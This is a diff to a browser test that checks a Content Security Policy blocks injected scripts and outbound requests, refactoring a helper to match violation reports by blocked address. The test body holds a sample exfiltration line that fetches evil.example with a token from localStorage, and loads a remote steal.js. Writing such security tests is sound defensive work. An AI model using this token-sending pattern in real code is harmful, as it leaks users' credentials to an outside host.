@@ -14,11 +14,13 @@ before(async () => {
 });
 after(() => browser?.close());
 
-async function violations(count) {
+/** The policy's own reports (the event), once every blocked address in `blocked` has one. */
+async function reportsOf(blocked) {
   const found = [];
-  for (let i = 0; i < 100 && found.length < count; i += 1) {
-    found.push(...takePolicyViolations());
-    if (found.length < count) await page.waitForTimeout(50);
+  const reported = () => blocked.every((uri) => found.some((v) => v.blocked === uri));
+  for (let i = 0; i < 200 && !reported(); i += 1) {
+    found.push(...takePolicyViolations().filter((v) => v.directive));
+    if (!reported()) await page.waitForTimeout(50);
   }
   return found;
 }
@@ -46,12 +48,15 @@ test('an injected script, inline or from another host, does not run, and sending
     document.body.append(remote);
     fetch(`https://evil.example/?t=${localStorage.getItem('token')}`).catch(() => undefined);
   });
-  const found = await violations(3);
+  const blocked = ['inline', 'https://evil.example/steal.js', 'https://evil.example/?t=a-token'];
+  const found = await reportsOf(blocked);
   assert.equal(await page.evaluate(() => window.__inlineRan ?? false), false);
-  const directives = found.map((v) => v.directive).sort();
+  const byAddress = Object.fromEntries(found.map((v) => [v.blocked, v.directive]));
   assert.deepEqual(
-    directives,
-    ['connect-src', 'script-src-elem', 'script-src-elem'],
+    blocked.map((uri) => byAddress[uri]),
+    ['script-src-elem', 'script-src-elem', 'connect-src'],
     JSON.stringify(found),
   );
+  // The console's reports of the same refusals.
+  takePolicyViolations();
 });
